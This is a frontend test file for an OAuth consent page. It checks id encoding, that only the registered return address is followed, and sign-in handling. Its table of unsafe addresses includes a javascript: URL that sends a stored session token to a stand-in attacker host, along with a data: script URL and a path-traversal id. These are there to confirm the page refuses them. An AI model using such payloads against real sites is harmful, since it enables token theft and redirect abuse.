/*
 * Runs the consent page against a fake Supabase client and a recording `assign`, so the tests make
 * no network call and no real navigation. A test fixes the backend's answers, mounts the page
 * under an address carrying the request id, then reads the screen and the recorded calls. The page
 * asks for its details in an effect, so a test that expects an answer lets the pending promises
 * settle inside an async act before it asserts. The helpers for ids, host names and return
 * addresses are also tested directly, and one table of bad addresses serves both the helper and
 * the rendered page.
 */
import type { SupabaseClient, User } from "@supabase/supabase-js";
import { act, fireEvent, render, screen } from "@testing-library/react";
import { MemoryRouter, Route, Routes } from "react-router-dom";
import { describe, expect, test, vi } from "vitest";
import { AuthContext, type AuthContextValue } from "@/auth/AuthProvider";
import {
  appReturnAddress,
  authorizationPathId,
  EXPIRED_REQUEST,
  hostnameOf,
  OAuthConsentPage,
  UNSAFE_RETURN,
} from "./OAuthConsentPage";

/**
 * One `decided` answer serves approve and deny alike, so a test tells them apart by which mock was
 * called. The default has neither data nor error: the page then finds no redirect_url and goes
 * nowhere, which is enough for a test that only looks at the arguments.
 */
function fakeClient(
  details: { data: unknown; error: { message: string } | null },
  decided: { data: unknown; error: { message: string } | null } = { data: null, error: null },
) {
  const oauth = {
    getAuthorizationDetails: vi.fn(async () => details),
    approveAuthorization: vi.fn(async () => decided),
    denyAuthorization: vi.fn(async () => decided),
  };
  // The cast hides that only these three methods exist; a page that starts to use another part of
  // the client needs it added here.
  return { auth: { oauth } } as unknown as SupabaseClient;
}

/**
 * The id is encoded into the query because a raw `#` would start the fragment and cut it short;
 * the page reads it back decoded. The mock `assign` is returned so that a caller passing none can
 * still check where the browser was sent.
 */
function renderConsent(client: SupabaseClient, assign = vi.fn(), id = "a1") {
  const value = { user: { id: "u1", email: "jo@example.com" } as User, isLoading: false } as AuthContextValue;
  render(
    <AuthContext.Provider value={value}>
      <MemoryRouter initialEntries={[`/oauth/consent?authorization_id=${encodeURIComponent(id)}`]}>
        <OAuthConsentPage client={client} assign={assign} />
      </MemoryRouter>
    </AuthContext.Provider>,
  );
  return assign;
}

describe("authorizationPathId", () => {
  // "." and ".." pass through encodeURIComponent unchanged, so they have to be refused outright.
  // "%2e%2e" becomes "%252e%252e": with the percent sign itself escaped, a URL parser no longer
  // takes it for "..".
  test.each([
    ["0b7c6f0e-5d1a-4a8e-9c39-2f6d1e0a7b11", "0b7c6f0e-5d1a-4a8e-9c39-2f6d1e0a7b11"],
    ["../../user", "..%2F..%2Fuser"],
    ["a?b#c", "a%3Fb%23c"],
    ["%2e%2e", "%252e%252e"],
    ["..", null],
    [".", null],
    ["", null],
  ])("%j → %j", (id, segment) => {
    expect(authorizationPathId(id)).toBe(segment);
  });
});

describe("hostnameOf", () => {
  // The empty and undefined rows return before any parsing; "not a url" makes the URL constructor
  // throw, and the catch turns that into "".
  test.each([
    ["https://app.example.com/cb", "app.example.com"],
    ["not a url", ""],
    ["", ""],
    [undefined, ""],
  ])("%j → %j", (url, host) => {
    expect(hostnameOf(url)).toBe(host);
  });
});

describe("OAuthConsentPage", () => {
  // "::bad" does not parse, so the host is "" and its line is left out. An empty scope is falsy
  // and drops the scopes line in the same way.
  test("a client without a name is 'An app'; a bad redirect_uri hides the sent-back line", async () => {
    renderConsent(fakeClient({ data: { client: {}, redirect_uri: "::bad", scope: "" }, error: null }));
    // The empty async act lets the details promise resolve and the state update render; without it
    // the page would still read "Loading…".
    await act(async () => {});
    expect(screen.getByRole("heading").textContent).toBe("An app wants to read your Quorvane");
    expect(screen.queryByText(/You'll be sent back to/)).toBeNull();
    expect(screen.queryByText(/Scopes:/)).toBeNull();
  });

  // A redirect_url within the details means the decision already exists. The page checks it
  // against redirect_uri and assigns it without storing the details, which is why "Loading…" stays
  // and no buttons appear.
  test("a request that was decided before leaves at once without buttons", async () => {
    const assign = renderConsent(
      fakeClient({
        data: { redirect_url: "https://app.example.com/cb?code=c1", redirect_uri: "https://app.example.com/cb" },
        error: null,
      }),
    );
    await act(async () => {});
    expect(assign).toHaveBeenCalledWith("https://app.example.com/cb?code=c1");
    expect(screen.queryByRole("button", { name: "Allow" })).toBeNull();
    expect(screen.getByText("Loading…")).toBeTruthy();
  });

  test("an id crafted as a path reaches the backend as one segment, and Allow posts to that same request", async () => {
    const client = fakeClient({ data: { client: { name: "Notes" }, redirect_uri: REGISTERED }, error: null });
    renderConsent(client, vi.fn(), "../../../rest/v1/profiles?select=email#");
    await act(async () => {});
    // Traced by character: "/" becomes %2F, "?" %3F, "=" %3D and "#" %23. The dots stay, but
    // without a bare slash they cannot climb to a parent path.
    const segment = "..%2F..%2F..%2Frest%2Fv1%2Fprofiles%3Fselect%3Demail%23";
    expect(client.auth.oauth.getAuthorizationDetails).toHaveBeenCalledWith(segment);
    await act(async () => fireEvent.click(screen.getByRole("button", { name: "Allow" })));
    expect(client.auth.oauth.approveAuthorization).toHaveBeenCalledWith(segment, { skipBrowserRedirect: true });
  });

  // The fake would answer with usable details, so a page that did ask would show the form. Instead
  // the null path id throws inside the effect's try, and the thrown text becomes the message.
  test.each([".", ".."])("the id %j, which a path would resolve away, asks the backend nothing", async (id) => {
    const client = fakeClient({ data: { client: { name: "Notes" } }, error: null });
    renderConsent(client, vi.fn(), id);
    await act(async () => {});
    expect(client.auth.oauth.getAuthorizationDetails).not.toHaveBeenCalled();
    expect(screen.getByText(EXPIRED_REQUEST)).toBeTruthy();
  });

  // With data and error both null there is nothing to quote, so the page falls back to its own
  // text instead of waiting forever.
  test("no details and no message shows the expiry text", async () => {
    renderConsent(fakeClient({ data: null, error: null }));
    await act(async () => {});
    expect(screen.getByText(EXPIRED_REQUEST)).toBeTruthy();
  });
});

/**
 * Tests further up use this constant inside their callbacks, which run after the whole module has
 * been evaluated. The `test.each(UNSAFE)` calls read their table while the tests are being
 * collected, so these two must stay above them.
 */
const REGISTERED = "https://app.example.com/cb";
/**
 * The rows fail at different checks: the first two at the protocol, the next at the origin, then
 * the path, and "::nope" makes the URL constructor throw. A new check in appReturnAddress deserves
 * a row here, as the page tests below pick it up too.
 */
const UNSAFE = [
  ["javascript:", "javascript:fetch('//evil.example.net/?'+localStorage.getItem('sb'))"],
  ["data:", "data:text/html,<script>alert(1)</script>"],
  ["another origin", "https://evil.example.net/cb?code=c1"],
  ["another path", "https://app.example.com/other?code=c1"],
  ["not a URL", "::nope"],
];

describe("appReturnAddress", () => {
  test.each(UNSAFE)("refuses %s", (_name, url) => {
    expect(appReturnAddress(url, REGISTERED)).toBeNull();
  });
  test("refuses everything when no registered address is known", () => {
    expect(appReturnAddress("https://app.example.com/cb?code=c1", undefined)).toBeNull();
  });
  // Only origin and path are compared with the registered address, so the code and state in the
  // query come through unchanged.
  test("keeps the registered address with the decision's query", () => {
    expect(appReturnAddress("https://app.example.com/cb?code=c1&state=s", REGISTERED)).toBe(
      "https://app.example.com/cb?code=c1&state=s",
    );
  });
});

describe("OAuthConsentPage follows only the registered http(s) return address", () => {
  // Here the address arrives with the details, so no button is pressed: the effect itself must
  // refuse it.
  test.each(UNSAFE)("a remembered consent answering %s stays on the page", async (_name, url) => {
    const assign = renderConsent(fakeClient({ data: { redirect_url: url, redirect_uri: REGISTERED }, error: null }));
    await act(async () => {});
    expect(assign).not.toHaveBeenCalled();
    expect(screen.getByText(UNSAFE_RETURN)).toBeTruthy();
  });

  // `as const` keeps the rows tuples, so the callback's parameters are typed by position. The last
  // field says whether the browser should follow the address; both registered rows differ from
  // REGISTERED only by their query.
  test.each([
    ...UNSAFE.map(([name, url]) => [`Allow answering ${name}`, "Allow", url, false] as const),
    ["Allow answering the registered address", "Allow", `${REGISTERED}?code=c1`, true] as const,
    ["Deny answering the registered address", "Deny", `${REGISTERED}?error=access_denied`, true] as const,
  ])("%s", async (_name, button, url, follows) => {
    // The first answer fills the form and supplies the registered address; the second is what the
    // pressed button gets back.
    const client = fakeClient(
      { data: { client: { name: "Reader" }, redirect_uri: REGISTERED, scope: "openid" }, error: null },
      { data: { redirect_url: url }, error: null },
    );
    const assign = renderConsent(client);
    await act(async () => {});
    await act(async () => {
      fireEvent.click(screen.getByRole("button", { name: button }));
    });
    // The client's type declares plain methods; the cast lets the test pick the mock by the
    // button's name.
    const oauth = client.auth.oauth as unknown as Record<string, ReturnType<typeof vi.fn>>;
    const called = button === "Allow" ? oauth.approveAuthorization : oauth.denyAuthorization;
    // "a1" has no character to escape, so the encoded id equals the raw one. skipBrowserRedirect
    // must be passed, or the client could navigate before the page has checked the address.
    expect(called).toHaveBeenCalledWith("a1", { skipBrowserRedirect: true });
    if (follows) expect(assign).toHaveBeenCalledWith(url);
    else {
      expect(assign).not.toHaveBeenCalled();
      expect(screen.getByText(UNSAFE_RETURN)).toBeTruthy();
    }
  });
});

describe("OAuthConsentPage around the request", () => {
  // Unlike renderConsent this mounts real routes, so a redirect to /auth lands on something
  // visible. Its `assign` is not handed back, so tests using it cannot check where the browser was
  // sent.
  function at(value: Partial<AuthContextValue>, path: string, client: SupabaseClient) {
    render(
      <AuthContext.Provider value={value as AuthContextValue}>
        <MemoryRouter initialEntries={[path]}>
          <Routes>
            <Route path="/oauth/consent" element={<OAuthConsentPage client={client} assign={vi.fn()} />} />
            <Route path="/auth" element={<p>sign-in page</p>} />
          </Routes>
        </MemoryRouter>
      </AuthContext.Provider>,
    );
  }

  // The redirect happens during rendering, so no settling step is needed before the assertions.
  test("signed out: the request is kept for after the sign-in and the sign-in page opens", () => {
    localStorage.removeItem("qv_after_auth");
    const client = fakeClient({ data: null, error: null });
    at({ user: null, isLoading: false }, "/oauth/consent?authorization_id=a%201", client);
    expect(screen.getByText("sign-in page")).toBeTruthy();
    // The page decodes the id to "a 1" and encodes it again, so the stored path carries %20 as the
    // opened one did.
    expect(localStorage.getItem("qv_after_auth")).toBe("/oauth/consent?authorization_id=a%201");
    expect(client.auth.oauth.getAuthorizationDetails).not.toHaveBeenCalled();
    // localStorage outlives a test within this file, so the key is cleared again for the tests
    // that follow.
    localStorage.removeItem("qv_after_auth");
  });

  test("signed in: the kept request is dropped as the details are asked for", async () => {
    localStorage.setItem("qv_after_auth", "/oauth/consent?authorization_id=a1");
    const client = fakeClient({ data: { client: { name: "Reader" }, redirect_uri: REGISTERED }, error: null });
    at({ user: { id: "u1" } as User, isLoading: false }, "/oauth/consent?authorization_id=a1", client);
    await act(async () => {});
    expect(localStorage.getItem("qv_after_auth")).toBeNull();
    expect(screen.getByRole("heading").textContent).toBe("Reader wants to read your Quorvane");
  });

  // In the first row the user is null too: the loading check has to come before the signed-out
  // check, or a reload would send a signed-in user to the sign-in page.
  test.each([
    ["while the session loads", { user: null, isLoading: true }, "/oauth/consent?authorization_id=a1", "Loading…"],
    [
      "without a request id",
      { user: { id: "u1" } as User, isLoading: false },
      "/oauth/consent",
      "Missing authorization request.",
    ],
  ])("%s it says so and asks nothing", (_name, value, path, text) => {
    const client = fakeClient({ data: null, error: null });
    at(value, path, client);
    expect(screen.getByText(text)).toBeTruthy();
    // The effect calls the backend before its first await, so an unwanted call would already be
    // recorded here without settling promises.
    expect(client.auth.oauth.getAuthorizationDetails).not.toHaveBeenCalled();
  });

  test("a refused decision shows the backend's words in place of the details", async () => {
    // Holds the resolve function of the pending decision, so the test can look at the page between
    // the click and the answer.
    let answer: (value: { data: unknown; error: { message: string } | null }) => void = () => {};
    const client = fakeClient({ data: { client: { name: "Reader" }, redirect_uri: REGISTERED }, error: null });
    const oauth = client.auth.oauth as unknown as Record<string, ReturnType<typeof vi.fn>>;
    oauth.approveAuthorization.mockImplementationOnce(() => new Promise((resolve) => (answer = resolve)));
    const assign = renderConsent(client);
    await act(async () => {});
    await act(async () => {
      fireEvent.click(screen.getByRole("button", { name: "Allow" }));
    });
    // Both choices wait while the first is on its way.
    expect((screen.getByRole("button", { name: "Allow" }) as HTMLButtonElement).disabled).toBe(true);
    expect((screen.getByRole("button", { name: "Deny" }) as HTMLButtonElement).disabled).toBe(true);
    // The page tests its message before its details, so the error text replaces the whole form,
    // buttons included.
    await act(async () => answer({ data: null, error: { message: "authorization request has expired" } }));
    expect(screen.getByText("authorization request has expired")).toBeTruthy();
    expect(screen.queryByRole("button", { name: "Allow" })).toBeNull();
    expect(assign).not.toHaveBeenCalled();
  });
});
